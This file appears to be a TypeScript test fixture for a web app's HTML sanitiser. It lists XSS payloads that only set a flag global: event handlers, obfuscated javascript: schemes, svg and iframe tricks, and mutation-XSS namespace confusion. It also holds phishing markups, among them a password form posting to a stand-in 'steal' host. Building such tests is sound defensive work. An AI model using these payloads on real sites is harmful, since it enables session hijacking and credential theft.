// Markup an attacker could place in an article, an agreement or an answer. A payload that runs
// sets the page's global `__hzXss`; each sits between harmless texts that must still show.
// `phishing` ones run no script but would cover, restyle or ask for a password.

export interface XssPayload {
  /**
   * A label for the case; xssArticle leaves it out of the markup.
   */
  name: string
  /**
   * Raw HTML, joined into the article unescaped. Entities must stay as written: the HTML parser
   * turns "&#x09;" into a tab, which a URL parser then drops, so "java", tab, "script:" still ends
   * up as the javascript scheme.
   */
  markup: string
  /**
   * Absent means false. These entries never set the flag, so a test has to judge them by what is
   * left in the rendered page.
   */
  phishing?: boolean
}

/**
 * Pasted into the payloads as a bare identifier, so it must remain a valid JavaScript name. Once
 * set, the global stays until something removes it, which matters between tests.
 */
export const XSS_FLAG = '__hzXss'

/**
 * Holds no spaces or quotes because some payloads use it in an unquoted attribute, as in
 * onerror=__hzXss=1, where a space would end the value. The framed and data: payloads put
 * "parent." or "opener." before it, so that the mark lands on the outer page's global.
 */
const run = `${XSS_FLAG}=1`

/**
 * The position in this array is the number in the harmless text, so an entry inserted in the
 * middle renumbers those after it.
 */
export const XSS_PAYLOADS: XssPayload[] = [
  { name: 'img onerror', markup: `<img src="x" onerror="${run}">` },
  { name: 'javascript: link', markup: `<a href="javascript:${run}">点我领取</a>` },
  { name: 'tab inside the scheme', markup: `<a href="java&#x09;script:${run}">点我一</a>` },
  { name: 'control character first', markup: `<a href="&#x01;javascript:${run}">点我二</a>` },
  {
    name: 'data: link',
    markup: `<a href="data:text/html,<script>opener.${run}</script>">点我三</a>`,
  },
  { name: 'svg onload', markup: `<svg onload="${run}"><circle r="4"/></svg>` },
  { name: 'svg script', markup: `<svg><script>${run}</script></svg>` },
  {
    name: 'svg link',
    markup: `<svg><a xlink:href="javascript:${run}"><text y="20">点我四</text></a></svg>`,
  },
  {
    name: 'iframe srcdoc',
    markup: `<iframe srcdoc="<script>parent.${run}</script>"></iframe>`,
  },
  { name: 'object data', markup: `<object data="javascript:${run}"></object>` },
  { name: 'embed', markup: `<embed src="javascript:${run}">` },
  {
    name: 'math namespace confusion',
    markup: `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${run}&gt;"></mglyph></table></mtext></math>`,
  },
  {
    name: 'svg namespace confusion',
    markup: `<svg></p><style><a id="</style><img src=x onerror=${run}>"></a></style></svg>`,
  },
  {
    name: 'noscript mutation',
    markup: `<noscript><p title="</noscript><img src=x onerror=${run}>"></p></noscript>`,
  },
  {
    name: 'nested style mutation',
    markup: `<style><style/><img src=x onerror=${run}></style>`,
  },
  {
    name: 'details ontoggle',
    markup: `<details open ontoggle="${run}"><summary>s</summary></details>`,
  },
  { name: 'input autofocus', markup: `<input autofocus onfocus="${run}">` },
  { name: 'video source onerror', markup: `<video><source onerror="${run}"></video>` },
  { name: 'body onload', markup: `<body onload="${run}">` },
  { name: 'template content', markup: `<template><img src=x onerror="${run}"></template>` },
  {
    name: 'meta refresh',
    markup: `<meta http-equiv="refresh" content="0;url=javascript:${run}">`,
  },
  { name: 'base href', markup: `<base href="javascript:${run}//">` },
  {
    name: 'style url',
    markup: `<div style="background-image:url(javascript:${run})">背景</div>`,
  },
  {
    name: 'full-screen cover',
    phishing: true,
    markup:
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">账号异常，请重新登录</div>',
  },
  {
    name: 'absolute cover',
    phishing: true,
    markup:
      '<p style="position: absolute; inset: 0; z-index: 99999; background: red">系统维护中</p>',
  },
  {
    name: 'style sheet',
    phishing: true,
    markup: '<style>body{display:none} .navbar{background:red}</style>',
  },
  { name: "the app's class", phishing: true, markup: '<div class="van-overlay">遮罩</div>' },
  {
    name: 'password form',
    phishing: true,
    markup:
      '<form action="https://elsewhere.example/steal" method="post"><input name="mobile" placeholder="手机号"><input type="password" name="password" placeholder="密码"><button>立即登录</button></form>',
  },
  {
    name: 'clobbering id',
    phishing: true,
    markup: '<img id="app" name="platform" src="https://elsewhere.example/a.png">',
  },
]

/** One markup with every payload, each between two harmless texts "安全文字NN". */
export function xssArticle(): string {
  // Entry 0 becomes the paragraph 安全文字00, the img payload, then the paragraph 安全结尾. The closing
  // text is the same for each entry, so only the opening number tells which one was lost. Two
  // digits keep entry 1 (01) from also matching inside entry 10.
  return XSS_PAYLOADS.map(
    (payload, i) => `<p>安全文字${String(i).padStart(2, '0')}</p>${payload.markup}<p>安全结尾</p>`,
  ).join('')
}

/**
 * Must build its texts exactly as xssArticle does, or a search for them in the rendered article
 * fails. The closing texts are not in this list.
 */
export const harmlessTexts = () =>
  XSS_PAYLOADS.map((_payload, i) => `安全文字${String(i).padStart(2, '0')}`)
